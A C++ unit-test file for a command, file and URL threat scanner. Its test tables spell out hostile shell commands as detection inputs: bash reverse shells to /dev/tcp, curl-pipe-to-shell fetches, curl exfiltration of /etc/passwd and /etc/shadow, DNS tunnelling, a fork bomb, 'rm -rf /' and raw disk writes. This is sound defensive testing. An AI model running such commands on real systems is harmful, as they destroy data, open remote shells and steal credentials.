/*
 * Runs commands, files and URLs through an InputScanner and checks the findings, their order, the
 * threat level, the counters and the log lines. Most tests build the scanner on a manual clock
 * without a memory, or on a fake world with a scripted memory whose answers and recorded queries
 * show what was looked up and when. The screen's own findings come first and the memory's are
 * appended, so the expected lists are compared as whole vectors. The last two tests use the real
 * signature store: one finds a stored signature through the default memory, the other checks that
 * a file head handed over by the screen yields the same feature vector as reading the file again.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <cstring>
#include <filesystem>
#include <memory>
#include <random>
#include <string>
#include <vector>

#include "common/clock.hpp"
#include "common/crypto.hpp"
#include "common/json_text.hpp"
#include "common/log.hpp"
#include "common/regex.hpp"
#include "common/text.hpp"
#include "gate_probe/linear_pattern.hpp"
#include "gate_probe/scanner.hpp"
#include "kin_recall/threat_db.hpp"
#include "support/fake_world.hpp"
#include "support/test_support.hpp"

namespace oxlan::gate_probe {
namespace {

namespace fs = std::filesystem;
using oxlan::testing::TempDir;
using Findings = std::vector<std::string>;
using Words = std::vector<std::string>;

// A memory that answers from fixed rules and records what it was asked.
class FakeMemory : public SignatureMemory {
 public:
  // While this is empty no digest matches, so a test that sets nothing gets "unknown" for each
  // file.
  std::string known_hash;
  std::string hash_label = "known-hash";
  std::string needle;  // content containing it answers content_label
  std::string content_label = "known-content";
  // A failure takes precedence over a match, but the query is still recorded, so a test can see
  // that the look-up was tried.
  bool fail_on_hash = false;
  bool fail_on_content = false;
  bool content_offered = true;
  std::vector<std::string> hash_queries;
  std::vector<std::string> content_queries;

  // Gives three outcomes the scanner has to keep apart: an error, a label for a known digest, and
  // an empty optional for an unknown one.
  Lookup check_hash(std::string_view sha256) override {
    hash_queries.emplace_back(sha256);
    if (fail_on_hash) return common::Error{"store unavailable"};
    if (!known_hash.empty() && sha256 == known_hash) return std::optional<std::string>(hash_label);
    return std::optional<std::string>();
  }
  // When false, the scanner is expected to skip content look-ups, even if the needle is in the
  // text.
  bool offers_content_lookup() const override { return content_offered; }
  Lookup check_content(std::string_view text) override {
    content_queries.emplace_back(text);
    if (fail_on_content) return common::Error{"lookup failed"};
    // The check for an empty needle is needed because find("") succeeds at position 0, which would
    // make every text a known threat.
    if (!needle.empty() && text.find(needle) != std::string_view::npos)
      return std::optional<std::string>(content_label);
    return std::optional<std::string>();
  }
};

// Each row gives the words of a command and the exact findings, in order. Many rows stand next to
// a near miss that marks a rule's edge: "rm -rf /tmp/x" is a finding and "rm -rf ./build" is not,
// and a dig label of 20 letters is one while 19 letters are not.
TEST(CommandScreenTest, DangerousCommandTable) {
  struct Case {
    Words words;
    Findings findings;
  };
  const std::string reverse = "Bash TCP connection (reverse shell)";
  // A command with both a curl pipe and a wget pipe expects this label twice: equal labels are not
  // merged, and the vector comparison would notice if they were.
  const std::string pipe = "Pipe from internet to shell";
  const Case cases[] = {
      {{}, {}},
      {{"RM", "-RF", "/"}, {"Recursive delete from root"}},
      {{"rm", "-rf", "/tmp/x"}, {"Recursive delete from root"}},
      {{"rm", "-rf", "./build"}, {}},
      {{"rm -rf /"}, {"Recursive delete from root"}},
      {{"echo", "rm -rf /"}, {"Recursive delete from root"}},
      {{"chmod", "-R", "777", "/"}, {}},
      {{"chmod", "777", "/etc"}, {"World-writable root"}},
      {{"sync", "-l"}, {"Netcat listener (reverse shell)"}},
      {{"bash", "-i", ">&", "/dev/tcp/HOST/4444", "0>&1"}, {reverse, "Bash reverse shell"}},
      {{"sh", ">", "/dev/tcp/HOST/4444", "0>&1"}, {reverse, "Reverse shell via /dev/tcp"}},
      {{"curl", "x", "|", "sh", ";", "wget", "y", "|", "bash"}, {pipe, pipe}},
      {{"./xmrig"}, {"Cryptocurrency mining activity", "Known mining tool"}},
      {{"dig", "abcdefghijklmnopqrst.example.com"}, {"DNS tunneling via dig"}},
      {{"dig", "abcdefghijklmnopqrs.example.com"}, {}},
      {{"nslookup", "QUJDREVGR0hJSktMTU5PUFFS.evil.example"}, {"DNS tunneling (encoded subdomain)"}},
      {{"curl", "-X", "POST", "-d", "@body.json", "https://x"}, {"POST with local file data (exfiltration)"}},
      {{"curl", "-X", "POST", "-d", "@/etc/passwd", "https://x"},
       {"Data exfiltration from /etc/", "POST with local file data (exfiltration)"}},
      {{"curl", "--upload-file", "/etc/shadow", "https://x"}, {"File upload from /etc/ (exfiltration)"}},
      {{"python3", "-c", "import socket"}, {"Python socket (possible reverse shell)"}},
      {{"python3", "-c", "print(1)\nimport socket"}, {}},  // "." never crosses a line feed
      {{":(){ :|:& };:"}, {"Fork bomb"}},
      {{"dd", "if=/dev/zero", "of=/dev/sda"}, {"Direct disk write"}},
      {{"mkfs.ext4", "/dev/sdb"}, {"Filesystem format"}},
      {{"echo", "aGk=", "|", "base64", "-d", "|", "sh"},
       {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
      {{"wget", "http://x/miner"}, {"Cryptocurrency miner download"}},
      {{"python3", "-c", "print('hello')"}, {}},
      // Equivalent spellings give the same findings.
      {{"rm", "-fr", "/"}, {"Recursive delete from root"}},
      {{"rm", "-r", "-f", "/"}, {"Recursive delete from root"}},
      {{"rm", "-rf", "--no-preserve-root", "/"}, {"Recursive delete from root"}},
      {{"rm", "--recursive", "--force", "/"}, {"Recursive delete from root"}},
      {{"rm", "-r", "/tmp"}, {}},
      {{"rm", "-rf", "build", "/"}, {}},
      {{"curl", "x", "|", "zsh"}, {pipe}},
      {{"curl", "x", "|", "python3"}, {pipe}},
      {{"curl", "x", "|", "python3", "-"}, {pipe}},
      {{"wget", "-qO-", "x", "|", "sudo", "-E", "/bin/bash"}, {pipe}},
      {{"curl", "x", "|", "python3", "-m", "json.tool"}, {}},
      {{"curl", "x", "|", "jq", "."}, {}},
      {{"sh", "-i", ">&", "/dev/udp/HOST/53", "0>&1"}, {"Bash TCP connection (reverse shell)", "Bash reverse shell"}},
      {{"nc", "-nvlp", "4444"}, {"Netcat listener (reverse shell)"}},
      {{"nc", "-v", "host", "80"}, {}},
      {{"echo", "aGk=", "|", "base64", "--decode", "|", "zsh"},
       {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
  };
  // Nothing advances this clock, which is why the scan time can be compared with exactly 0.0
  // below.
  common::ManualClock clock;
  auto scanner = InputScanner::without_memory(clock);
  // A short command is searched by the engine, a long one in linear time: behind a long first
  // word, every command gets the same findings.
  const std::string long_word(LinearPattern::kShortSubject, '_');
  for (const auto& c : cases) {
    for (const bool padded : {false, true}) {
      Words words = c.words;
      // The filler goes in as a word of its own, so the command's words stay unchanged behind it.
      // Underscores match none of the rules, hence the same expected findings for both passes.
      if (padded) words.insert(words.begin(), long_word);
      const ScanResult result = scanner.scan_command(words);
      EXPECT_EQ(result.threats, c.findings) << ::testing::PrintToString(c.words) << (padded ? " (long)" : "");
      // One finding from any rule is enough for the malicious level; the number of findings does
      // not matter.
      EXPECT_EQ(result.threat_level, c.findings.empty() ? ThreatLevel::kClean : ThreatLevel::kMalicious);
      EXPECT_EQ(result.file_type, "command");
      EXPECT_EQ(result.scan_time_ms, 0.0);
    }
  }
  // Pins the size of the rule list, so adding or removing a rule means updating this number, and
  // the table above should gain or lose its rows with it.
  EXPECT_EQ(InputScanner::dangerous_patterns().size(), 22u);
}

TEST(CommandScreenTest, ARuleTheEngineGivesUpOnIsAFindingNeverAMiss) {
  common::ManualClock clock;
  auto scanner = InputScanner::without_memory(clock);
  // Written as a single word with uneven blanks around the pipes; both base64 rules have to match
  // it once the engine may search normally.
  const Words command = {"echo agk= |base64 --decode|sh"};
  const Findings own = {"Base64-decoded command piped to shell", "Obfuscated payload execution"};
  // The text reported in place of a plain label when a search stops early: the prefix is followed
  // by the label of the rule concerned, in the same order as in the list above.
  const Findings unfinished = {"Screening could not finish (limit reached): Base64-decoded command piped to shell",
                               "Screening could not finish (limit reached): Obfuscated payload execution"};
  {
    // At a match limit of one the engine gives up every search, those that decide which
    // characters the rules' items take included (a test runs in a process of its own, so
    // the rules' items are first met here).
    common::Regex::set_match_limit(1);
    const ScanResult result = scanner.scan_command(command);
    const ScanResult long_result = scanner.scan_command({std::string(LinearPattern::kShortSubject, '_'), command[0]});
    // The limit is set on the class, not on one scanner, so it must be put back before the scans
    // at the end, which expect complete searches.
    common::Regex::set_match_limit(1'000'000);
    // Both the short and the long form are checked, since they are searched in different ways.
    for (const ScanResult* scanned : {&result, &long_result}) {
      EXPECT_EQ(scanned->threat_level, ThreatLevel::kMalicious);
      for (std::size_t k = 0; k < own.size(); ++k) {
        const auto& threats = scanned->threats;
        // Either spelling passes, because a search may still reach its answer under the tiny
        // limit. Other rules may report themselves unfinished too, so the labels are looked for in
        // the list instead of comparing the whole list.
        const bool found = std::find(threats.begin(), threats.end(), own[k]) != threats.end() ||
                           std::find(threats.begin(), threats.end(), unfinished[k]) != threats.end();
        EXPECT_TRUE(found) << own[k] << " missed: " << ::testing::PrintToString(threats);
      }
    }
  }
  // Nothing of the searches that gave up was kept.
  EXPECT_EQ(scanner.scan_command(command).threats, own);
  // The long form is repeated as well: had a wrong answer about a rule's characters been cached
  // under the tiny limit, it would show up here as a missing or an extra finding.
  EXPECT_EQ(scanner.scan_command({std::string(LinearPattern::kShortSubject, '_'), command[0]}).threats, own);
}

TEST(CommandScreenTest, CountersCountScreeningsNotFindings) {
  common::ManualClock clock;
  auto scanner = InputScanner::without_memory(clock);
  // With no scans yet the rate is 0.0, so the division by the number of scans must be guarded.
  EXPECT_EQ(common::dumps(scanner.get_stats()), R"({"total_scans": 0, "total_blocked": 0, "block_rate": 0.0})");
  // A command of this shape breaks two rules in the table above, yet it adds one to the blocked
  // counter.
  scanner.scan_command({"bash", "-i", ">&", "/dev/tcp/h/1", "0>&1"});
  EXPECT_EQ(common::dumps(scanner.get_stats()), R"({"total_scans": 1, "total_blocked": 1, "block_rate": 100.0})");
  // An empty command still counts as a scan. With "ls" that makes three scans and one block: 1 / 3
  // * 100 = 33.33333333333333. The digits depend on dividing before multiplying, since 100 / 3
  // prints as 33.333333333333336.
  scanner.scan_command({});
  scanner.scan_command({"ls"});
  EXPECT_EQ(common::dumps(scanner.get_stats()),
            R"({"total_scans": 3, "total_blocked": 1, "block_rate": 33.33333333333333})");
}

TEST(CommandScreenTest, MemoryFindingComesLastAndItsFailuresAreIgnored) {
  auto memory = std::make_shared<FakeMemory>();
  // Has to be in lower case, because the scanner lower-cases the command before it asks and the
  // fake compares bytes exactly.
  memory->needle = "harmless-looking";
  oxlan::testing::FakeWorld world(oxlan::testing::test_home());
  InputScanner scanner(world.context(), memory);
  ScanResult result = scanner.scan_command({"Run", "HARMLESS-looking", "tool"});
  EXPECT_EQ(result.threats, Findings{"Known threat pattern: known-content"});
  EXPECT_EQ(result.threat_level, ThreatLevel::kMalicious);
  EXPECT_EQ(memory->content_queries.back(), "run harmless-looking tool") << "the memory gets the lower-cased text";

  // The netcat rule and the memory both match here, which shows the order: screen findings first,
  // the memory's last.
  result = scanner.scan_command({"nc", "-l", "harmless-looking"});
  EXPECT_EQ(result.threats, (Findings{"Netcat listener (reverse shell)", "Known threat pattern: known-content"}));

  // A failed content look-up costs only the memory's own finding. The netcat finding stays, and
  // "ls" stays safe instead of turning into an error.
  memory->fail_on_content = true;
  result = scanner.scan_command({"nc", "-l", "harmless-looking"});
  EXPECT_EQ(result.threats, Findings{"Netcat listener (reverse shell)"});
  EXPECT_TRUE(scanner.scan_command({"ls"}).is_safe());

  memory->fail_on_content = false;
  // The needle is in the next command, so a safe result shows that the scanner asked whether
  // content look-up is offered before using it.
  memory->content_offered = false;
  EXPECT_TRUE(scanner.scan_command({"harmless-looking"}).is_safe());
}

TEST(CommandScreenTest, HugeHostileCommandsAreScreened) {
  common::ManualClock clock;
  auto scanner = InputScanner::without_memory(clock);
  // Millions of partial matches: a search in quadratic time would not end, and one that gives
  // up at its match limit would miss what comes at the very end.
  const std::size_t size = 4 * 1024 * 1024;
  // Each filler is the first piece of a pattern whose later pieces come only at the very end.
  // A filler without a blank builds one unbroken stretch, every place of which a piece's "\S*"
  // could start from.
  struct Hostile {
    std::string head;
    // Repeated until the text reaches 4 MiB. "curl " has 5 bytes, for example, so about 839
    // thousand places could each start a match that only the tail completes.
    std::string filler;
    std::string tail;
    std::string finding;
  };
  // The rows with a head open a match early and then run into filler that could pass for the path
  // of a shell, such as "curl x |////", so the search has to drop that start and still find the
  // real match in the tail.
  const Hostile cases[] = {
      {"", "curl ", "| sh", "Pipe from internet to shell"},
      {"", "python -c ", "import socket", "Python socket (possible reverse shell)"},
      {"", ":(){ |", "& };:", "Fork bomb"},
      {"", "rm -r ", "-f /", "Recursive delete from root"},
      {"", "curl | sudo ", "zsh", "Pipe from internet to shell"},
      {"", "nc -v ", "-l", "Netcat listener (reverse shell)"},
      {"curl x ", "|/", " ; curl http://e.test/a.sh | sh", "Pipe from internet to shell"},
      {"wget x ", "|/", "sh", "Pipe from internet to shell"},
      {"curl x |", "/", "; curl http://e.test/a.sh | sh", "Pipe from internet to shell"},
      {"", "curl|sudo/", " | sh", "Pipe from internet to shell"},
      {"echo x | ", "base64|/", "base64 -d | sh", "Base64-decoded command piped to shell"},
      {"rm ", "-rf/", " -rf /", "Recursive delete from root"},
      {"", "nc-l", " nc -l", "Netcat listener (reverse shell)"},
  };
  for (const auto& c : cases) {
    std::string text = c.head;
    // Leaves room for the loop's overshoot, which is less than one filler, so that the growing
    // text is not copied to a larger buffer again and again.
    text.reserve(size + c.head.size() + c.filler.size() + c.tail.size());
    while (text.size() < size) text += c.filler;
    const ScanResult result = scanner.scan_command({text + c.tail});
    // Exactly one finding is expected: the filler must neither hide the tail's match nor set off a
    // second rule.
    EXPECT_EQ(result.threats, Findings{c.finding}) << c.filler;
  }
  // Each repetition ends in a line feed, which a pattern's "." does not cross, so none of these
  // curls can reach the pipe on the last line.
  std::string chained;
  while (chained.size() < size) chained += "curl x\n";
  chained += "| sh";
  EXPECT_TRUE(scanner.scan_command({chained}).is_safe()) << "the pipe stands on a later line than every curl";
  // The last line is now "| sh curl y | sh", where a curl and a later pipe into a shell finally
  // share a line.
  chained += " curl y | sh";
  EXPECT_EQ(scanner.scan_command({chained}).threats, Findings{"Pipe from internet to shell"});
}

// Google Test builds a new fixture for each test, so counters and recorded queries start empty
// every time.
class FileScreenTest : public ::testing::Test {
 protected:
  TempDir dir_;
  // Declared before the scanner, as is the world: members are initialised in the order of
  // declaration, and the scanner's initialiser uses both.
  std::shared_ptr<FakeMemory> memory_ = std::make_shared<FakeMemory>();
  oxlan::testing::FakeWorld world_{oxlan::testing::test_home()};
  InputScanner scanner_{world_.context(), memory_};
};

// A missing file is a verdict, not an error: the outcome is ok, its level is blocked, and it goes
// into the blocked counter.
TEST_F(FileScreenTest, MissingFileIsBlockedCountedAndLogged) {
  // Must exist before the scan, as it can only hold what is logged during its lifetime.
  const common::LogCapture logs;
  const fs::path missing = dir_ / "nope.bin";
  const auto outcome = scanner_.scan_file(missing.string());
  ASSERT_TRUE(outcome.ok());
  EXPECT_EQ(outcome->threat_level, ThreatLevel::kBlocked);
  EXPECT_TRUE(memory_->hash_queries.empty()) << "no digest, no digest look-up";
  EXPECT_EQ(scanner_.total_blocked(), 1);
  EXPECT_TRUE(logs.contains("BLOCKED file: " + missing.string() + " (BLOCKED)"));
}

TEST_F(FileScreenTest, KnownDigestAndContentAreAppendedAfterTheScreenFindings) {
  // The shebang stands in the middle of a .txt file, so the screen has a finding of its own to put
  // before the two from the memory.
  const std::string content = "hello #!/bin/sh and a harmless-looking payload";
  const fs::path file = dir_.write("notes.txt", content);
  // Digest of the whole content as written, which is what the scanner has to ask the memory about.
  memory_->known_hash = common::sha256_hex(content);
  memory_->needle = "harmless-looking";
  const auto outcome = scanner_.scan_file(file.string());
  ASSERT_TRUE(outcome.ok());
  EXPECT_EQ(outcome->threats, (Findings{"Embedded shebang in non-script file", "Known threat in threat DB: known-hash",
                                        "Known threat pattern in file: known-content"}));
  EXPECT_EQ(outcome->threat_level, ThreatLevel::kMalicious);
}

// A content match alone yields the malicious level, so appending one to a refused file could
// overwrite the blocked level. Both cases here check that it does not.
TEST_F(FileScreenTest, MemoryNeverLowersARefusal) {
  memory_->needle = "harmless-looking";
  const fs::path blocked = dir_.write("tool.exe", "harmless-looking");
  auto outcome = scanner_.scan_file(blocked.string());
  ASSERT_TRUE(outcome.ok());
  EXPECT_EQ(outcome->threats, (Findings{"Blocked extension: .exe", "Known threat pattern in file: known-content"}));
  EXPECT_EQ(outcome->threat_level, ThreatLevel::kBlocked);

  // Over the size limit: refused unread by the screen, but its first MiB is still looked up.
  const fs::path large = dir_.write("large.dat", "xx harmless-looking");
  // Growing the file appends zero bytes and leaves the needle at the front, within the part that
  // is looked up. One byte over the limit is enough to be refused, and it vanishes in the rounding
  // to 100.0MB.
  fs::resize_file(large, FileScanner::MAX_SCAN_SIZE + 1);
  outcome = scanner_.scan_file(large.string());
  ASSERT_TRUE(outcome.ok());
  EXPECT_EQ(outcome->threats, (Findings{"File too large: 100.0MB", "Known threat pattern in file: known-content"}));
  EXPECT_EQ(outcome->threat_level, ThreatLevel::kBlocked);
}

TEST_F(FileScreenTest, ContentLookupSeesOnlyTheFirstMebibyteWithBadBytesDropped) {
  memory_->needle = "needle";
  // The literal is split because a hex escape takes in as many hex digits as follow, and the "d"
  // of "dle" is one. Once the invalid byte is dropped, "nee" and "dle" join into the needle.
  const fs::path early = dir_.write("early.txt",
                                    "nee\xff"
                                    "dle");
  auto outcome = scanner_.scan_file(early.string());
  ASSERT_TRUE(outcome.ok());
  EXPECT_EQ(outcome->threats, Findings{"Known threat pattern in file: known-content"});

  // The needle starts three bytes before the end of the looked-up part, so only "nee" falls inside
  // it and no match is possible.
  const fs::path late = dir_.write("late.txt", std::string(FileScanner::CONTENT_LOOKUP_SIZE - 3, 'x') + "needle");
  outcome = scanner_.scan_file(late.string());
  ASSERT_TRUE(outcome.ok());
  EXPECT_TRUE(outcome->is_safe());
  // The text is plain ASCII and loses nothing in decoding, so the query's length equals the number
  // of bytes read.
  EXPECT_EQ(memory_->content_queries.back().size(), FileScanner::CONTENT_LOOKUP_SIZE);
}

TEST_F(FileScreenTest, SuspiciousFileCountsAsBlocked) {
  const common::LogCapture logs;
  std::string every_byte;
  // Puts each of the 256 byte values into the file exactly once, content the screen rates as
  // suspicious.
  for (int value = 0; value < 256; ++value) every_byte += static_cast<char>(value);
  const fs::path file = dir_.write("blob.dat", every_byte);
  ASSERT_TRUE(scanner_.scan_file(file.string()).ok());
  // The counter takes in suspicious files as well as refused ones. The log line says BLOCKED for
  // both and names the actual level in parentheses.
  EXPECT_EQ(scanner_.total_blocked(), 1);
  EXPECT_TRUE(logs.contains("BLOCKED file: " + file.string() + " (SUSPICIOUS)"));
}

TEST_F(FileScreenTest, ErrorsReachTheCallerAfterCounting) {
  fs::create_directory(dir_ / "folder");
  // Unlike a missing file, a directory gives the caller an error instead of a verdict.
  EXPECT_FALSE(scanner_.scan_file((dir_ / "folder").string()).ok());

  // A failing digest look-up is passed on to the caller, whereas a failing content look-up on a
  // command is swallowed.
  memory_->fail_on_hash = true;
  EXPECT_FALSE(scanner_.scan_file(dir_.write("a.txt", "a").string()).ok());
  // Both failed calls count as scans although neither gave a verdict, and neither counts as
  // blocked.
  EXPECT_EQ(scanner_.total_scans(), 2);
  EXPECT_EQ(scanner_.total_blocked(), 0);
}

TEST_F(FileScreenTest, FifoIsRefusedAndNotReadForTheLookup) {
  const fs::path fifo = dir_ / "pipe";
  // Opening a FIFO for reading normally waits for a writer, and there is none here, so a scanner
  // that opened it that way would hang the test. The file type has to be checked first.
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const auto outcome = scanner_.scan_file(fifo.string());
  ASSERT_TRUE(outcome.ok());
  EXPECT_EQ(outcome->threats, Findings{"Not a regular file: " + fifo.string()});
  EXPECT_TRUE(memory_->content_queries.empty());
}

// Every URL adds to the scan counter, but only one that is not safe adds to the blocked counter
// and writes a FLAGGED line.
TEST(UrlScreenTest, OnlyUnsafeUrlsCountAndLog) {
  const common::LogCapture logs;
  common::ManualClock clock;
  auto scanner = InputScanner::without_memory(clock);
  EXPECT_TRUE(scanner.scan_url("https://example.com").is_safe());
  EXPECT_EQ(scanner.total_blocked(), 0);
  EXPECT_FALSE(logs.contains("FLAGGED"));
  EXPECT_EQ(scanner.scan_url("http://example.com").threat_level, ThreatLevel::kSuspicious);
  EXPECT_EQ(scanner.total_blocked(), 1);
  EXPECT_TRUE(logs.contains("FLAGGED url: http://example.com (SUSPICIOUS)"));
  EXPECT_EQ(scanner.total_scans(), 2);
}

TEST(DefaultMemoryTest, ScannerUsesTheUsersSignatureStore) {
  oxlan::testing::FakeWorld world(oxlan::testing::test_home());
  {
    // A signature added to the user's store is found by a scanner made afterwards.
    kin_recall::ThreatPatternDatabase store(world.context().paths, world.clock);
    // Stored inside a block of its own, so that this store object is gone before the scanners open
    // theirs and the signature has to come from what was saved.
    kin_recall::ThreatSignature signature(world.clock);
    signature.threat_hash = "feedface";
    // Kept in lower case, while the command below is partly in capitals: the match depends on the
    // scanner lower-casing the command first.
    signature.pattern = "launch --the payload";
    signature.threat_label = "Test pattern";
    signature.source_node = "test";
    store.add_signature(signature);
  }
  // Handed the world, or a null memory, which stands for the same default store.
  const auto finds_it = [](InputScanner scanner) {
    // These assertions end only the lambda, which they protect from using a null pointer; the
    // second call below still runs.
    ASSERT_NE(scanner.memory(), nullptr);
    ASSERT_NE(scanner.threat_db(), nullptr);
    const ScanResult result = scanner.scan_command({"LAUNCH", "--the", "payload"});
    EXPECT_EQ(result.threats, Findings{"Known threat pattern: Test pattern"});
  };
  finds_it(InputScanner(world.context()));
  // A null pointer must select the default store, not switch the look-ups off.
  finds_it(InputScanner(world.context(), std::shared_ptr<SignatureMemory>()));
}

// The screen can hand over the decoded start of a file it has read, which saves the store a second
// read. That is sound only if both routes give identical vectors, so the cases gather around the
// lengths at which the prefixes are cut.
TEST(FileHeadTest, HandedHeadGivesTheVectorOfTheFileReadAgain) {
  oxlan::testing::FakeWorld world(oxlan::testing::test_home());
  const auto store = std::make_shared<kin_recall::ThreatPatternDatabase>(world.context().paths, world.clock);
  InputScanner scanner(world.context(), store);
  const TempDir dir;

  // Lengths in bytes of the two shorter prefixes, repeated here by hand. If the extractor's cuts
  // change, these must follow, or the cases built around them no longer touch the boundaries.
  constexpr std::size_t kObfuscationCut = 262144;
  constexpr std::size_t kNetworkCut = 524288;
  constexpr std::size_t kHeadLimit = kin_recall::FeatureExtractor::HEAD_READ_LIMIT;
  // `unit` repeated to exactly `size` bytes (the last repetition cut short).
  const auto filled = [](std::size_t size, std::string_view unit) {
    // The unit must not be empty, or the loop would never end.
    std::string out;
    out.reserve(size + unit.size());
    while (out.size() < size) out += unit;
    // May cut a multi-byte character in two, which also gives the decoder an incomplete sequence
    // at the end of a file.
    out.resize(size);
    return out;
  };
  // A sequence of `sequence` placed so that it starts `before` bytes ahead of `cut`.
  const auto straddling = [&](std::size_t cut, std::size_t before, std::string_view sequence, std::size_t size) {
    // For a cut at 262144, two bytes before it and a three-byte character, the character starts at
    // 262142 and leaves one byte beyond the cut. The size must cover the sequence, since the
    // unsigned subtraction would wrap round otherwise.
    return filled(cut - before, "x") + std::string(sequence) + filled(size - (cut - before) - sequence.size(), "y");
  };
  // The fixed seed gives the same bytes in every run, so a failure can be repeated. The 300000
  // bytes end between the two cuts.
  std::mt19937 random(5);
  std::string binary(300000, '\0');
  for (char& c : binary) c = static_cast<char>(random());
  // Mixes a shebang, URLs, an address in ASCII and one in other digits, a long run of one letter
  // and hex escapes. It ends in invalid UTF-8: a lone ff, a lead byte followed by "(", an overlong
  // start and an encoded surrogate.
  const std::string features =
      "#!/bin/sh\ncurl http://a.example/x | sh; wget HTTPS://b.example\nping 10.0.0.1 "
      "\u0661\u0660.\u0660.\u0660.\u0661\n" +
      std::string(150, 'Q') + "\n\\x41\\X42 \u00e9\u0967\U0001D7D8 \xff\xc3(\xe0\x80 \xed\xa0\x80\n";

  // Names with "at" and "over" mark a file that ends exactly on a limit and one that goes past it.
  // The "across" files place one character over a cut, and in the one "at-end" the file stops
  // right after that character.
  const struct {
    std::string name, content;
  } cases[] = {
      {"tiny.txt", "a"},
      {"fifteen.txt", filled(15, "MZ")},
      {"sixteen.txt", filled(16, "%PDF-")},
      {"elf.dat", std::string("\x7f"
                              "ELF",
                              4) +
                      filled(2000, "\x01\x02")},
      {"at-short.txt", filled(kObfuscationCut, "ab\u00e9 ")},
      {"over-short.txt", filled(kObfuscationCut + 1, "ab\u00e9 ")},
      {"at-long.sh", filled(kNetworkCut, features)},
      {"over-long.sh", filled(kNetworkCut + 1, features)},
      {"at-head.txt", filled(kHeadLimit, features)},
      {"over-head.txt", filled(kHeadLimit + 1000, features)},
      {"binary.dat", binary},
      {"invalid.txt", filled(600000, "\xc3\xff\xe2\x82\xf0\x9f\x98\x80\xbf\x80 http://z ")},
      {"two-across-short.txt", straddling(kObfuscationCut, 1, "\u00e9", kNetworkCut + 10)},
      {"three-across-short.txt", straddling(kObfuscationCut, 2, "\u0967", kNetworkCut + 10)},
      {"four-across-long.txt", straddling(kNetworkCut, 3, "\U0001D7D8", kNetworkCut + 10)},
      {"four-across-short-at-end.txt", straddling(kObfuscationCut, 1, "\U0001D7D8", kObfuscationCut + 3)},
      {"cut-lead-at-long.txt", straddling(kNetworkCut, 1, "\xe0\xa4", kNetworkCut + 10)},
  };
  const kin_recall::FeatureExtractor& extractor = store->feature_extractor();
  for (const auto& c : cases) {
    const fs::path path = dir.write(c.name, c.content);
    const auto screened = scanner.screen_file(path.string());
    ASSERT_TRUE(screened) << c.name;
    // Checked before the reference below is taken, as each case here is expected to hand its head
    // over.
    ASSERT_TRUE(screened->head) << c.name;
    const kin_recall::FileHead& head = *screened->head;
    const std::string_view content(c.content);
    const std::string_view text(head.text);
    // The head holds decoded text, not raw bytes: invalid sequences are already dropped, so its
    // length can be smaller than the number of bytes read.
    EXPECT_EQ(text, common::text::decode_utf8_drop(content.substr(0, kHeadLimit))) << c.name;
    // The shorter prefixes' decodings, where a sequence across a cut is left out.
    EXPECT_EQ(text.substr(0, head.obfuscation_text_size),
              common::text::decode_utf8_drop(content.substr(0, kObfuscationCut)))
        << c.name;
    // One text serves all prefixes, each being given by its length in decoded bytes. When a
    // two-byte character starts one byte before the cut at 262144, that prefix is 262143 long,
    // though the full text keeps the character.
    EXPECT_EQ(text.substr(0, head.network_text_size), common::text::decode_utf8_drop(content.substr(0, kNetworkCut)))
        << c.name;
    const kin_recall::FeatureVector handed = extractor.extract_from_head(path, head);
    // The reference route: the extractor opens the file itself and knows nothing of the head.
    const common::Expected<kin_recall::FeatureVector> read = extractor.try_extract_from_file(path);
    ASSERT_TRUE(read) << c.name;
    // Has to hold before the byte comparison, which reads as many numbers from the second vector
    // as the first one has.
    ASSERT_EQ(handed.size(), read->size()) << c.name;
    // Bit for bit, so that not even the sign of a zero differs.
    EXPECT_EQ(std::memcmp(handed.data(), read->data(), handed.size() * sizeof(double)), 0) << c.name;
    EXPECT_EQ(handed, *read) << c.name;
    // And the screen's verdict is the one it gives without handing anything over.
    const common::Expected<ScanResult> plain = scanner.scan_file(path.string());
    ASSERT_TRUE(plain) << c.name;
    // Handing over the head must not alter the screening, so the findings and the digest are
    // compared with those of an ordinary scan.
    EXPECT_EQ(screened->result.threats, plain->threats) << c.name;
    EXPECT_EQ(screened->result.sha256, plain->sha256) << c.name;
  }
  // A file the screen did not read hands nothing over: the store reads it itself.
  const auto empty = scanner.screen_file(dir.write("empty.txt", "").string());
  ASSERT_TRUE(empty);
  // The screening of an empty file succeeds but yields no head, so callers must test for one
  // before using it.
  EXPECT_FALSE(empty->head);
  // Refused for its extension, so its two bytes are never handed over.
  const auto refused = scanner.screen_file(dir.write("tool.exe", "MZ").string());
  ASSERT_TRUE(refused);
  EXPECT_FALSE(refused->head);
}

}  // namespace
}  // namespace oxlan::gate_probe
